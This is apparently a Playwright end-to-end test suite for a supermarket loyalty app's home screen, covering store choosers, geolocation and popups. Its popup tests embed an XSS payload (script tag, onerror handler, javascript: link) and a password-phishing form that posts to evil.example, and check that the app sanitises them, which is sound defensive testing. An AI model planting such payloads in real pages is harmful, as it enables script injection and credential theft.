import type { Page, Request } from '@playwright/test';
import { expect, pageErrors, shownScreen, test, type Backend } from './support/fixtures';
import { ANNA, deviceSession, MARIO, notFirstLaunch, signIn } from './support/frame';

const VARESE = { latitude: 45.8206, longitude: 8.8251 };
/** A manual position in Milan: its nearest store is not the one nearest to Varese. */
const MILANO = { Lat: 45.4642, Lon: 9.19 };

const path = (r: Request) => new URL(r.url()).pathname;
const home = (page: Page) => shownScreen(page).locator('.home-screen');

/** The blocks of the home from top to bottom, by their class. */
const BLOCKS: [string, string][] = [
  ['home-banner', 'banner'],
  ['home-nogps', 'no-gps'],
  ['home-nearest', 'nearest'],
  ['home-user-section', 'user'],
  ['home-shortcuts', 'shortcuts'],
  ['home-card-form', 'card-form'],
  ['login-form', 'login'],
  ['home-coupons', 'coupons'],
  ['home-contests', 'contests'],
  ['home-choose-pdv', 'choose'],
  ['home-preferred-section', 'preferred'],
  ['home-care', 'care'],
];

async function blocks(page: Page): Promise<string[]> {
  const classes = await home(page)
    .locator('.home-sections > *, .home-sections > .home-top > *')
    .evaluateAll((els) => els.map((e) => e.className));
  return classes.flatMap((c) => BLOCKS.filter(([cls]) => c.split(' ').includes(cls)).map(([, n]) => n));
}

async function open(page: Page): Promise<void> {
  await notFirstLaunch(page);
  await page.goto('/index.html');
  await expect(page).toHaveURL(/#\/app\/home\/false$/);
  await expect(home(page).locator('.home-care .servizio-clienti')).toBeVisible();
}

/** Opens the app with `account` signed in on the page's device (none: a guest). */
async function openAs(page: Page, account?: { email: string; password: string }): Promise<string> {
  await open(page);
  const token = await deviceSession(page);
  if (account) {
    await signIn(page.request, token, account);
    await page.reload();
    await expect(home(page).locator('.home-care .servizio-clienti')).toBeVisible();
  }
  return token;
}

async function setManualPosition(page: Page, token: string): Promise<void> {
  const res = await page.request.post('/___/UserPositionManualeSet', {
    data: MILANO,
    headers: { ssid_token: token },
  });
  expect(res.status()).toBe(200);
  await page.reload();
  await expect(home(page).locator('.home-care .servizio-clienti')).toBeVisible();
}

// Every test starts from the back end's fixtures (the page sees no home popup unless it asks).
test.beforeEach(async ({ backend }) => {
  void backend;
});

const expectedBlocks = {
  guest: ['shortcuts', 'login', 'contests', 'choose', 'care'],
  noCard: ['shortcuts', 'card-form', 'contests', 'choose', 'care'],
  card: ['user', 'shortcuts', 'coupons', 'contests', 'preferred', 'care'],
};

test.describe('the blocks of each kind of customer', () => {
  test.describe('without a position', () => {
    test('a guest: the no-GPS card, the login form and the choice of a store; no home reload', async ({
      page,
      traffic,
    }) => {
      await open(page);
      await expect.poll(() => blocks(page)).toEqual(['banner', 'no-gps', ...expectedBlocks.guest]);
      const screen = home(page);
      await expect(screen.locator('.home-nogps')).toContainText('Attiva il GPS per scoprire');
      await expect(screen.locator('.home-nogps b').first()).toHaveText('i punti vendita più vicini a te!');
      await expect(screen.locator('.home-nogps-hint')).toHaveText('Impostazioni > Privacy > Localizzazione');
      await expect(screen.locator('.home-shortcut-labels')).toHaveText(
        /Punti vendita\s*e Volantini\s*Realtà\s*aumentata\s*Spesa\s*Online/,
      );
      await expect(screen.locator('.home-choose-pdv')).toContainText('IL TUO PUNTO VENDITA PREFERITO');
      await expect(screen.locator('.home-choose-button')).toBeVisible();
      // The frame's home record only: the snapshot 0/0 asks no reload; the chooser asks the regions.
      expect(traffic.to('GetHome').every((r) => r.url().includes('UpdateUser=true'))).toBe(true);
      await expect.poll(() => traffic.to('StoreRegioniProvinceGets').length).toBe(1);
      expect(traffic.to('StoreNearestGet')).toHaveLength(0);
      // The login form's two sections count inside it; the customer-care section stands at an odd
      // place (the top block is the first): light grey, and the space below it takes that colour.
      await expect(screen.locator('.home-care')).toHaveCSS('background-color', 'rgb(247, 247, 247)');
      await expect(screen).toHaveCSS('--background', 'rgb(247, 247, 247)');
      // No bar button without a preferred store.
      await expect(shownScreen(page).locator('.home-bar-scorrivia, .home-bar-memospesa')).toHaveCount(0);
    });

    test('a customer without a card: the card form in place of the login form', async ({ page }) => {
      await openAs(page, MARIO);
      await expect.poll(() => blocks(page)).toEqual(['banner', 'no-gps', ...expectedBlocks.noCard]);
      await expect(home(page).locator('.home-card-form .payback-form-code')).toBeVisible();
    });

    test('a card holder: the balance, the coupons and the preferred store with its two flyers', async ({
      page,
      traffic,
    }) => {
      await openAs(page, ANNA);
      await expect.poll(() => blocks(page)).toEqual(['banner', 'no-gps', ...expectedBlocks.card]);
      const user = home(page).locator('.home-user');
      await expect(user.locator('.home-user-hello')).toHaveText('CIAO Anna');
      await expect(user.locator('.home-user-name')).toHaveCSS('text-transform', 'uppercase');
      await expect(user).toContainText('Saldo della tua carta');
      await expect(user.locator('.home-user-total')).toHaveText('1250');
      await expect(user.locator('.home-user-label')).toHaveText('PUNTIPAYBACK');
      await expect(user.getByRole('button', { name: 'VISUALIZZA CARTA' })).toBeVisible();
      await expect(home(page).locator('.promo-slider')).toBeVisible();
      expect(traffic.to('PromoGets').length).toBeGreaterThan(0);
      const preferred = home(page).locator('.home-preferred');
      await expect(preferred.locator('.home-block-title')).toHaveText('PUNTO VENDITA PREFERITO');
      await expect(preferred.locator('.pv-address')).toHaveText('Via Roma 12');
      await expect(preferred.locator('.home-flyer-strip .home-flyer')).toHaveCount(2);
      // Six sections after the top block: customer care at an odd place, light grey below it.
      await expect(home(page).locator('.home-care')).toHaveCSS('background-color', 'rgb(247, 247, 247)');
      await expect(home(page)).toHaveCSS('--background', 'rgb(247, 247, 247)');
      await expect(shownScreen(page).locator('.home-bar-scorrivia')).toBeVisible();
    });

    test('a card holder whose balance is no number: the card without its points line', async ({
      page,
      backend,
    }) => {
      const errors = pageErrors(page);
      await openAs(page, ANNA);
      const user = home(page).locator('.home-user');
      for (const [points, shown] of [
        ['NaN', undefined],
        [{ a: 1 }, undefined],
        [[1250], undefined],
        ['', undefined],
        ['1.250', '1.250'],
      ] as const) {
        await backend.points(ANNA.email, points);
        await page.reload();
        await expect(user.locator('.home-user-hello')).toHaveText('CIAO Anna');
        await expect(user.getByRole('button', { name: 'VISUALIZZA CARTA' })).toBeVisible();
        if (shown === undefined) await expect(user.locator('.home-user-points')).toHaveCount(0);
        else await expect(user.locator('.home-user-total')).toHaveText(shown);
      }
      expect(errors).toEqual([]);
    });
  });

  test.describe('with a position', () => {
    test.use({ geolocation: VARESE, permissions: ['geolocation'] });

    for (const [kind, account, list] of [
      ['a guest', undefined, expectedBlocks.guest],
      ['a customer without a card', MARIO, expectedBlocks.noCard],
      ['a card holder', ANNA, expectedBlocks.card],
    ] as const) {
      test(`${kind}: the nearest store, and the home reloaded at the snapshot`, async ({ page, traffic }) => {
        await openAs(page, account);
        await expect.poll(() => blocks(page)).toEqual(['banner', 'nearest', ...list]);
        const nearest = home(page).locator('.home-nearest');
        await expect(nearest.locator('.home-nearest-header')).toHaveText('Punto vendita più vicino a te');
        await expect(nearest.locator('.pv-address')).toHaveText('Via Roma 12');
        const asked = traffic.to('StoreNearestGet').at(-1)!;
        expect(path(asked)).toBe(`/___/StoreNearestGet/${VARESE.latitude}/${VARESE.longitude}`);
        expect(new URL(asked.url()).searchParams.get('hideLoading')).toBe('true');
        // The reload of the build: the snapshot's coordinates in the path and nothing else.
        await expect
          .poll(() => traffic.to('GetHome').map((r) => new URL(r.url()).search.replace(/^\?t=\d+$/, '')))
          .toContain('');
        const reload = traffic.to('GetHome').filter((r) => !r.url().includes('UpdateUser'));
        expect(reload.map(path)).toContain(`/___/GetHome/${VARESE.latitude}/${VARESE.longitude}`);
        // With a position the chooser asks no regions.
        expect(traffic.to('StoreRegioniProvinceGets')).toHaveLength(0);
      });
    }

    test('a tap on the nearest-store card opens the store it shows', async ({ page }) => {
      await open(page);
      await home(page).locator('.home-nearest .pv-address').click();
      await expect(page).toHaveURL(/#\/app\/storeDetail\/101$/);
    });
  });

  test.describe('with a manual position', () => {
    for (const [kind, account, list] of [
      ['a guest', undefined, expectedBlocks.guest],
      ['a customer without a card', MARIO, expectedBlocks.noCard],
      ['a card holder', ANNA, expectedBlocks.card],
    ] as const) {
      test(`${kind}: the store nearest to the manual position, without a device position`, async ({
        page,
        traffic,
      }) => {
        const token = await openAs(page, account);
        await setManualPosition(page, token);
        await expect.poll(() => blocks(page)).toEqual(['banner', 'nearest', ...list]);
        await expect(home(page).locator('.home-nearest .pv-address')).toHaveText('Via dei Mille 12');
        await expect
          .poll(() => traffic.to('StoreNearestGet').map(path))
          .toContain(`/___/StoreNearestGet/${MILANO.Lat}/${MILANO.Lon}`);
      });
    }

    test('the chooser lists the stores of "VA" around the manual position, not the regions', async ({
      page,
      traffic,
    }) => {
      const token = await openAs(page);
      await setManualPosition(page, token);
      await home(page).locator('.home-choose-button').click();
      const modal = page.locator('ion-modal.modal-pdv');
      await expect(modal.locator('.modal-pdv-store').first()).toBeVisible();
      expect(traffic.to('GetStores').map(path)).toEqual([
        `/___/GetStores/${MILANO.Lat}/${MILANO.Lon}/VA/0/20`,
      ]);
      await expect(modal.locator('.modal-pdv-regions')).toHaveCount(0);
    });
  });
});

test.describe('the navigation bar', () => {
  test('a self-scan preferred store: the barcode button opens the self-scan home with no way back', async ({
    page,
  }) => {
    await openAs(page, ANNA);
    const bar = shownScreen(page);
    await expect(bar.locator('.home-title-logo')).toHaveAttribute('src', 'img/logo-small.png');
    await expect(bar.locator('.home-bar-memospesa')).toHaveCount(0);
    await bar.locator('.home-bar-scorrivia').click();
    await expect(page).toHaveURL(/#\/app\/scorrivia$/);
    await expect(shownScreen(page).locator('.frame-back-button')).toHaveCount(0);
  });

  test('another store: the shopping-list button; no store: neither', async ({ page }) => {
    await openAs(page, MARIO);
    await expect(shownScreen(page).locator('.home-bar-scorrivia, .home-bar-memospesa')).toHaveCount(0);
    await chooseByProvince(page, 'Lombardia', 'Varese', 'Corso Italia 3');
    await expect(shownScreen(page).locator('.home-bar-scorrivia')).toHaveCount(0);
    await shownScreen(page).locator('.home-bar-memospesa').click();
    await expect(page).toHaveURL(/#\/app\/memospesa$/);
    await expect(shownScreen(page).locator('.frame-back-button')).toHaveCount(0);
  });
});

/** Picks a store in the chooser through its region and province. */
async function chooseByProvince(page: Page, region: string, province: string, address: string) {
  await home(page).locator('.home-choose-button').click();
  const modal = page.locator('ion-modal.modal-pdv');
  await modal.locator('.modal-pdv-region', { hasText: region }).click();
  await modal.locator('.modal-pdv-province', { hasText: province }).click();
  await modal.locator('.modal-pdv-store', { hasText: address }).click();
  await expect(modal).toBeHidden();
}

test.describe('the popup of the run', () => {
  test.use({ homePopups: true });

  const POPUP = {
    Title: 'Offerte per te',
    ImageUrl: `data:image/svg+xml,${encodeURIComponent('<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"/>')}#"quoted"`,
    Body:
      '<p>Le <b>offerte</b> della settimana</p><img src="x" onerror="window.__hacked=1">' +
      '<a href="javascript:window.__hacked=2">apri</a><script>window.__hacked=3</script>',
  };

  test('shows the first valid popup once per run, sanitised, with its picture', async ({
    page,
    backend,
    traffic,
  }) => {
    await backend.homeContent({ popups: [POPUP, { Title: 'Secondo', Body: 'no' }] });
    await open(page);
    const popup = page.locator('ion-modal.nimbra-view-popup .home-popup');
    await expect(popup.locator('.home-popup-title')).toHaveText('Offerte per te');
    await expect(popup.locator('.home-popup-body b')).toHaveText('offerte');
    await expect(popup.locator('.home-popup-body script')).toHaveCount(0);
    await expect(popup.locator('.home-popup-body [onerror]')).toHaveCount(0);
    await expect(popup.locator('.home-popup-body a')).not.toHaveAttribute('href', /javascript:/);
    // The picture is an element of its own: the quote in its address stays inside the address.
    await expect(popup.locator('img.home-popup-picture')).toHaveAttribute('src', POPUP.ImageUrl);
    await expect(popup.locator('img.home-popup-picture')).toHaveCSS('width', '100px');
    expect(await page.evaluate(() => (window as unknown as { __hacked?: number }).__hacked)).toBeUndefined();
    await expect(page.getByText('Secondo')).toHaveCount(0);
    await popup.getByRole('button', { name: 'OK' }).click();
    await expect(popup).toHaveCount(0);
    expect(traffic.to('GetValidPopups')).toHaveLength(1);

    // Later visits of the run ask no more.
    await page.evaluate(() => (location.hash = '#/app/help1'));
    await expect(page).toHaveURL(/#\/app\/help1$/);
    await expect(home(page)).toHaveCount(0);
    await page.evaluate(() => (location.hash = '#/app/home/false'));
    await expect(home(page).locator('.home-care .servizio-clienti')).toBeVisible();
    expect(traffic.to('GetValidPopups')).toHaveLength(1);
  });

  test('without a popup nothing shows and the next visit asks again', async ({ page, backend, traffic }) => {
    await backend.homeContent({ popups: [] });
    await open(page);
    await expect.poll(() => traffic.to('GetValidPopups').length).toBe(1);
    await page.evaluate(() => (location.hash = '#/app/help1'));
    await expect(page).toHaveURL(/#\/app\/help1$/);
    await expect(home(page)).toHaveCount(0);
    await page.evaluate(() => (location.hash = '#/app/home/false'));
    await expect.poll(() => traffic.to('GetValidPopups').length).toBe(2);
    await expect(page.locator('.home-popup')).toHaveCount(0);
  });
});

test.describe("the popup's text, the back end's markup", () => {
  test.use({ homePopups: true });

  const OFFERS = 'https://www.verdano.example/offerte';
  const popup = (page: Page) => page.locator('ion-modal.nimbra-view-popup .home-popup');
  const body = (page: Page) => popup(page).locator('.home-popup-body');

  /** The home with a popup whose text is `Body`; the outside site answers with a page of its own. */
  async function openWithPopup(page: Page, backend: Backend, Body: string): Promise<void> {
    await page
      .context()
      .route('https://www.verdano.example/**', (r) =>
        r.fulfill({ contentType: 'text/html', body: '<title>Offerte</title><h1>Offerte</h1>' }),
      );
    await backend.homeContent({ popups: [{ Title: 'Offerte per te', Body }] });
    await open(page);
    await expect(popup(page).locator('.home-popup-title')).toHaveText('Offerte per te');
  }

  test('a web link opens a window of its own, with no hold on the app; any other link opens nothing', async ({
    page,
    backend,
  }) => {
    await openWithPopup(
      page,
      backend,
      `<p><a href="${OFFERS}" target="_top">Scopri</a></p>` +
        '<p><a href="#/app/help1">Aiuto</a> <a href="/index.html?altro">Pagina</a> ' +
        '<a href="javascript:window.__ran=1">Script</a> <a href="data:text/html,x">Dati</a> ' +
        '<a href="tel:800123456">Chiama</a></p>',
    );
    const opened: Page[] = [];
    page.on('popup', (p) => opened.push(p));
    for (const text of ['Aiuto', 'Pagina', 'Script', 'Dati', 'Chiama'])
      await body(page).getByText(text).click();
    await expect(page).toHaveURL(/\/index\.html#\/app\/home\/false$/);
    await expect(popup(page)).toBeVisible();

    const opening = page.waitForEvent('popup');
    await body(page).getByRole('link', { name: 'Scopri' }).click();
    const offers = await opening;
    await expect(offers.locator('h1')).toHaveText('Offerte');
    expect(offers.url()).toBe(OFFERS);
    expect(await offers.evaluate(() => window.opener)).toBeNull();
    expect(opened).toEqual([offers]);
    await offers.close();
    await page.bringToFront();
    await expect(page).toHaveURL(/\/index\.html#\/app\/home\/false$/);
    await expect(popup(page)).toBeVisible();
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
  });

  test('a form with a password field is not there; its text stays', async ({ page, backend }) => {
    await openWithPopup(
      page,
      backend,
      '<p>Accedi per vedere le offerte</p><form action="https://evil.example/ruba" method="post">' +
        '<label>Password <input type="password" name="password"></label>' +
        '<select name="s"><option>Uno</option></select><textarea name="t"></textarea>' +
        '<button type="submit" formaction="https://evil.example/ruba">Entra</button></form>',
    );
    await expect(body(page)).toContainText('Accedi per vedere le offerte');
    await expect(body(page)).toContainText('Password');
    await expect(body(page).locator('form, input, select, textarea, button')).toHaveCount(0);
    await expect(page.locator('ion-modal input[type="password"]')).toHaveCount(0);
  });

  test('elements named "cordova" and "device" leave the app a browser run: its links open a new window', async ({
    page,
    backend,
  }) => {
    await openWithPopup(
      page,
      backend,
      `<p><a id="cordova" name="cordova" href="${OFFERS}">Scopri</a><span id="device"></span></p>`,
    );
    const opening = page.waitForEvent('popup');
    await body(page).getByRole('link', { name: 'Scopri' }).click();
    expect((await opening).url()).toBe(OFFERS);
  });

  test('a very long text scrolls inside the popup; nothing in it covers the OK button', async ({
    page,
    backend,
  }) => {
    const lines = Array.from(
      { length: 9000 },
      (_, i) => `<p>Riga ${i + 1} delle offerte della settimana</p>`,
    );
    const text =
      '<div style="position: fixed; inset: 0; z-index: 99999; background: #c00">Copertura</div>' +
      '<div class="ion-page" style="background: #0c0">Pagina</div>' +
      lines.join('');
    expect(text.length).toBeGreaterThan(400_000);
    await openWithPopup(page, backend, text);
    const ok = popup(page).getByRole('button', { name: 'OK' });
    await expect(ok).toBeInViewport();
    const last = body(page).getByText('Riga 9000 delle offerte della settimana');
    await last.scrollIntoViewIfNeeded();
    await expect(last).toBeInViewport();
    await expect(ok).toBeInViewport();
    await ok.click();
    await expect(popup(page)).toHaveCount(0);
  });
});

test.describe('the hosted widgets', () => {
  test('a login in the home form stays on the home, which shows the card holder', async ({
    page,
    traffic,
  }) => {
    await open(page);
    const form = home(page).locator('.login-form');
    await form.locator('.login-form-email input').fill(ANNA.email);
    await form.locator('.login-form-password input').fill(ANNA.password);
    await form.locator('.login-form-submit').click();
    await expect(home(page).locator('.home-user-hello')).toHaveText('CIAO Anna');
    await expect(page).toHaveURL(/#\/app\/home\/false$/);
    await expect(home(page).locator('.login-form')).toHaveCount(0);
    expect(traffic.to('UserLogin').map((r) => r.postData())).toEqual([JSON.stringify(ANNA)]);
    await expect(home(page).locator('.home-preferred .pv-address')).toHaveText('Via Roma 12');
  });

  test('a card added in the home form restarts the page after the household request has been answered', async ({
    page,
    backend,
    traffic,
  }) => {
    await openAs(page, MARIO);
    await backend.fault({ endpoint: 'SameHouseHolderNotificationSet', delayMs: 1500, times: 1 });
    const form = home(page).locator('.home-card-form');
    await form.locator('.payback-form-code input').fill('480000000024');
    const household = page.waitForResponse(
      (r) => path(r.request()) === '/___/SameHouseHolderNotificationSet',
    );
    const restart = page.waitForEvent('framenavigated', (f) => f === page.mainFrame());
    await form.locator('.payback-form-code input').press('Enter');
    const answered = await household;
    const restarted = await restart;
    void restarted;
    expect(answered.status()).toBe(200);
    expect(traffic.to('UserLoyaltyCardUpd').map((r) => r.postData())).toEqual([
      '{"UserLoyaltyCard":"0480000000024"}',
    ]);
    await expect(home(page).locator('.home-user-hello')).toHaveText('CIAO Mario');
    await expect(home(page).locator('.home-card-form')).toHaveCount(0);
  });

  test('the customer-care panel: frequent questions and the message form with the user, the phone line', async ({
    page,
    traffic,
  }) => {
    await page.addInitScript(() => {
      const w = window as unknown as { __opened: string[] };
      w.__opened = [];
      window.open = (url?: string | URL) => (w.__opened.push(String(url)), null);
    });
    await openAs(page, MARIO);
    const care = home(page).locator('.home-care');
    await care.getByRole('button', { name: 'Domande frequenti' }).click();
    await expect.poll(() => traffic.to('UserCustomerCareUrlGet').length).toBe(1);
    await care.getByRole('button', { name: 'Scrivici un messaggio' }).click();
    await expect.poll(() => traffic.to('UserTicketUrlGet').length).toBe(1);
    await care.getByRole('button', { name: 'Chiamaci' }).click();
    await expect
      .poll(() => page.evaluate(() => (window as unknown as { __opened: string[] }).__opened))
      .toEqual([
        'https://assistenza.verdano.example/area-clienti?user=PLR-000001',
        'https://assistenza.verdano.example/ticket?user=PLR-000001',
        'tel:800123456',
      ]);
  });
});

test.describe('the preferred-store chooser', () => {
  test('by region and province, page by page; the exact PUT; the home afterwards', async ({
    page,
    traffic,
  }) => {
    await openAs(page, MARIO);
    await home(page).locator('.home-choose-button').click();
    const modal = page.locator('ion-modal.modal-pdv');
    await expect(modal.locator('ion-title')).toHaveText('Punti vendita');
    await expect(modal.locator('.modal-pdv-region')).toHaveText(['Lombardia', 'Piemonte']);
    await modal.locator('.modal-pdv-region', { hasText: 'Lombardia' }).click();
    await expect(modal.locator('.modal-pdv-province')).toHaveText(['Como', 'Milano', 'Varese']);
    await modal.locator('.modal-pdv-region', { hasText: 'Piemonte' }).click();
    await expect(modal.locator('.modal-pdv-province')).toHaveText(['Novara']);
    await modal.locator('.modal-pdv-region', { hasText: 'Lombardia' }).click();
    await modal.locator('.modal-pdv-province', { hasText: 'Milano' }).click();
    await expect(modal.locator('.modal-pdv-store')).toHaveCount(19);
    await expect(modal.locator('.modal-pdv-back')).toHaveText('Indietro');
    expect(traffic.to('GetStores').map(path)).toEqual(['/___/GetStores/0/0/MI/0/20']);

    // "Indietro": the regions again; another province starts from page 0.
    await modal.locator('.modal-pdv-back').click();
    await expect(modal.locator('.modal-pdv-region')).toHaveCount(2);
    // The region opened last is still open.
    await modal.locator('.modal-pdv-province', { hasText: 'Varese' }).click();
    await expect(modal.locator('.modal-pdv-store')).toHaveCount(3);
    expect(traffic.to('GetStores').map(path).at(-1)).toBe('/___/GetStores/0/0/VA/0/20');

    const put = page.waitForRequest((r) => path(r) === '/___/UserPdvUpd');
    await modal.locator('.modal-pdv-store', { hasText: 'Corso Italia 3' }).click();
    const request = await put;
    expect([request.method(), request.postData()]).toEqual(['PUT', '{"Pdv":102}']);
    await expect(modal).toBeHidden();
    await expect
      .poll(() => blocks(page))
      .toEqual(['banner', 'no-gps', 'shortcuts', 'card-form', 'contests', 'preferred', 'care']);
    const preferred = home(page).locator('.home-preferred');
    await expect(preferred.locator('.pv-address')).toHaveText('Corso Italia 3');
    // One flyer: centred, alone.
    await expect(preferred.locator('.home-flyer-single .home-flyer')).toHaveCount(1);
    await expect(preferred.locator('.home-flyer-strip')).toHaveCount(0);
    await expect(shownScreen(page).locator('.home-bar-memospesa')).toBeVisible();
  });

  test('a guest who chooses a store sees no store block, and the bar follows the store', async ({ page }) => {
    await open(page);
    await chooseByProvince(page, 'Lombardia', 'Varese', 'Via Roma 12');
    await expect
      .poll(() => blocks(page))
      .toEqual(['banner', 'no-gps', 'shortcuts', 'login', 'contests', 'care']);
    await expect(shownScreen(page).locator('.home-bar-scorrivia')).toBeVisible();
  });

  test('a refused choice: the server message and nothing changes', async ({ page, backend }) => {
    await openAs(page, MARIO);
    await backend.fault({
      endpoint: 'UserPdvUpd',
      customException: 'Punto vendita non disponibile',
      times: 1,
    });
    await home(page).locator('.home-choose-button').click();
    const modal = page.locator('ion-modal.modal-pdv');
    await modal.locator('.modal-pdv-region', { hasText: 'Lombardia' }).click();
    await modal.locator('.modal-pdv-province', { hasText: 'Varese' }).click();
    await modal.locator('.modal-pdv-store', { hasText: 'Via Roma 12' }).click();
    const alert = page.locator('ion-alert');
    await expect(alert.locator('.alert-title')).toHaveText('Attenzione');
    await expect(alert.locator('.alert-message')).toHaveText('Punto vendita non disponibile');
    await alert.getByRole('button', { name: 'OK' }).click();
    await expect(modal.locator('.modal-pdv-store').first()).toBeVisible();
    await modal.locator('.modal-pdv-close').click();
    await expect(home(page).locator('.home-choose-pdv')).toBeVisible();
  });
});

test.describe('opening a flyer', () => {
  for (const timezoneId of ['Europe/Rome', 'America/Los_Angeles', 'Pacific/Kiritimati']) {
    test.describe(`in ${timezoneId}`, () => {
      test.use({ timezoneId });
      test('the flyer screen gets the end date as eight digits, the store and its sign', async ({ page }) => {
        await openAs(page, ANNA);
        const flyers = home(page).locator('.home-flyer-strip .home-flyer');
        await flyers.nth(1).click();
        // "Speciale casa e giardino" ends 20 days from today (the back end's day, as a local date).
        const end = new Date();
        end.setDate(end.getDate() + 20);
        const digits = `${end.getFullYear()}${String(end.getMonth() + 1).padStart(2, '0')}${String(end.getDate()).padStart(2, '0')}`;
        await expect(page).toHaveURL(new RegExp(`#/app/dettaglioVolantino/9002/${digits}/101$`));
      });
    });
  }
});

test.describe('mends', () => {
  test.describe('with a position that changes', () => {
    test.use({ geolocation: VARESE, permissions: ['geolocation'] });

    test('a failed reload goes to the remote log with its status and body only', async ({
      page,
      backend,
    }) => {
      await open(page);
      await backend.fault({ endpoint: 'GetHome', status: 503, times: 1 });
      const log = page.waitForRequest(
        (r) => path(r) === '/___/LogService' && (r.postData() ?? '').includes('"LogApp":"myVerdano"'),
      );
      await page.context().setGeolocation({ latitude: 45.83, longitude: 8.83 });
      const body = JSON.parse((await log).postData() ?? '{}') as { LogApp: string; LogLine: string };
      expect(body.LogApp).toBe('myVerdano');
      const line = JSON.parse(body.LogLine) as Record<string, unknown>;
      expect(Object.keys(line).sort()).toEqual(['data', 'status', 'statusText']);
      expect(line.status).toBe(503);
      expect(body.LogLine).not.toMatch(/ssid_token|headers|mm_latitude/);
    });
  });

  test('a nearest-store card without a store id opens nothing', async ({ page }) => {
    await page.route(/\/___\/StoreNearestGet\//, (route) =>
      route.fulfill({ json: { Data: { Store: {} }, ResponseStatus: { ErrorCode: null, Message: null } } }),
    );
    const token = await openAs(page);
    await setManualPosition(page, token);
    await expect(home(page).locator('.home-nearest-header')).toBeVisible();
    await home(page).locator('.home-nearest').click();
    await expect(page).toHaveURL(/#\/app\/home\/false$/);
    await expect(home(page)).toBeVisible();
  });

  test.describe('with a position', () => {
    test.use({ geolocation: VARESE, permissions: ['geolocation'] });

    test('a reload sent before a choice and answered after it keeps the chosen store', async ({
      page,
      backend,
    }) => {
      await openAs(page, MARIO);
      await backend.fault({ endpoint: 'GetHome', delayMs: 2500, times: 1 });
      const answered = page.waitForResponse((r) => path(r.request()).startsWith('/___/GetHome/'));
      // A position change sends the reload; the choice is made while it is on its way.
      await page.context().setGeolocation({ latitude: 45.83, longitude: 8.83 });
      await home(page).locator('.home-choose-button').click();
      const modal = page.locator('ion-modal.modal-pdv');
      await modal.locator('.modal-pdv-store', { hasText: 'Corso Italia 3' }).click();
      await expect(modal).toBeHidden();
      await expect(home(page).locator('.home-preferred .pv-address')).toHaveText('Corso Italia 3');
      await answered;
      await expect(home(page).locator('.home-preferred .pv-address')).toHaveText('Corso Italia 3');
      await expect(home(page).locator('.home-choose-pdv')).toHaveCount(0);
    });

    test('the chooser lists the stores around the snapshot page by page, each opening one more', async ({
      page,
      traffic,
    }) => {
      await openAs(page, MARIO);
      await home(page).locator('.home-choose-button').click();
      const modal = page.locator('ion-modal.modal-pdv');
      const base = `/___/GetStores/${VARESE.latitude}/${VARESE.longitude}/VA`;
      await expect(modal.locator('.modal-pdv-store')).toHaveCount(20);
      await expect(modal.locator('.modal-pdv-store .pv-address').first()).toHaveText('Via Roma 12');
      await modal.locator('ion-content').evaluate((el) => (el as HTMLIonContentElement).scrollToBottom(0));
      await expect(modal.locator('.modal-pdv-store')).toHaveCount(24);
      await expect(modal.locator('ion-infinite-scroll')).toHaveCount(0);
      expect(traffic.to('GetStores').map(path)).toEqual([`${base}/0/20`, `${base}/1/20`]);
      await modal.locator('.modal-pdv-close').click();
      await expect(modal).toBeHidden();
      await home(page).locator('.home-choose-button').click();
      await expect.poll(() => traffic.to('GetStores').map(path).at(-1)).toBe(`${base}/2/20`);
      await expect(modal.locator('.modal-pdv-store')).toHaveCount(24);
    });

    test('the chooser sends one page request at a time and closes when a page fails', async ({
      page,
      backend,
      traffic,
    }) => {
      await openAs(page, MARIO);
      await backend.fault({ endpoint: 'GetStores', delayMs: 1500, status: 500, times: 1 });
      const modal = page.locator('ion-modal.modal-pdv');
      await home(page).locator('.home-choose-button').click();
      await expect(page).toHaveURL(/#\/app\/error$/);
      await expect(shownScreen(page).getByText('Riprova', { exact: true })).toBeVisible();
      await expect(modal).toBeHidden();
      expect(traffic.to('GetStores')).toHaveLength(1);
      // A new home builds a new chooser, which asks for the first page again.
      await shownScreen(page).getByText('Riprova', { exact: true }).click();
      await home(page).locator('.home-choose-button').click();
      await expect(modal.locator('.modal-pdv-store')).toHaveCount(20);
      expect(traffic.to('GetStores').map((r) => path(r).split('/').slice(-2).join('/'))).toEqual([
        '0/20',
        '0/20',
      ]);
    });
  });
});
